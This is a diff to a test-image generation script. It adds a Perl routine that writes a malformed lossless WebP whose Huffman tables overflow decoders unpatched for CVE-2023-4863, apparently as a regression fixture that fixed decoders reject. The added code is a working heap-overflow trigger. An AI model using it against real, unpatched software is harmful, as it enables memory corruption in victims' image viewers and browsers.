@@ -58,3 +58,35 @@ convert -size 4x2 xc:none -fill red -draw 'rectangle 2,0 3,1' transparent.gif
 convert -size 300x300 xc:'rgb(200,100,50)' PNG32:"$tmp/flat.png"
 convert -size 300x300 xc:white PNG32:"$tmp/flat2.png"
 img2webp -loop 0 -lossless -d 100 "$tmp/flat.png" "$tmp/flat2.png" -o animated-flat-300.webp
+
+# A 1 x 1 lossless WebP whose prefix codes overrun the decoder's fixed Huffman tables: four
+# valid codes of the largest table sizes (654, 630, 630, 630 entries), then an incomplete
+# distance code whose second-level tables reach 542 entries where 410 remain. Decoders without
+# the fix of CVE-2023-4863 write past their heap block; fixed ones refuse the file. No tool
+# writes such a file, so the bit stream is put together here.
+perl - > huffman-overflow.webp <<'PERL'
+use strict;
+my @bits;
+sub put { my ($v, $n) = @_; push @bits, ($v >> $_) & 1 for 0 .. $n - 1; }
+sub code { my ($c, $n) = @_; push @bits, ($c >> $_) & 1 for reverse 0 .. $n - 1; }
+sub prefix_code {
+    my ($alphabet, %count) = @_;
+    my @lengths = map { ($_) x ($count{$_} // 0) } 1 .. 15;
+    push @lengths, (0) x ($alphabet - @lengths);
+    put(0, 1);                      # a normal code, not a simple one
+    put(15, 4);                     # all 19 code-length code lengths follow
+    put($_ < 16 ? 4 : 0, 3) for 17, 18, 0, 1, 2, 3, 4, 5, 16, 6, 7, 8, 9, 10, 11, 12, 13, 14, 15;
+    put(0, 1);                      # lengths for the whole alphabet
+    code($_, 4) for @lengths;       # lengths 0..15 have the 4-bit codes 0..15
+}
+put(0x2F, 8); put(0, 14); put(0, 14); put(0, 1); put(0, 3);   # 1 x 1, version 0
+put(0, 1); put(0, 1); put(0, 1);    # no transform, no colour cache, one group of codes
+prefix_code(280, 1 => 1, 2 => 1, 9 => 119, 10 => 9, 11 => 1, 12 => 17, 13 => 1, 14 => 1, 15 => 130);
+prefix_code(256, 1 => 1, 2 => 1, 9 => 119, 10 => 1, 11 => 1, 12 => 33, 13 => 33, 14 => 65, 15 => 2) for 1 .. 3;
+prefix_code(40, 9 => 31, 10 => 1, 11 => 1, 12 => 1, 13 => 1, 14 => 1, 15 => 4);
+push @bits, (0) x 64;
+push @bits, 0 while @bits % 16;
+my $data = pack('b*', join '', @bits);
+my $chunk = 'VP8L' . pack('V', length $data) . $data;
+print 'RIFF', pack('V', 4 + length $chunk), 'WEBP', $chunk;
+PERL
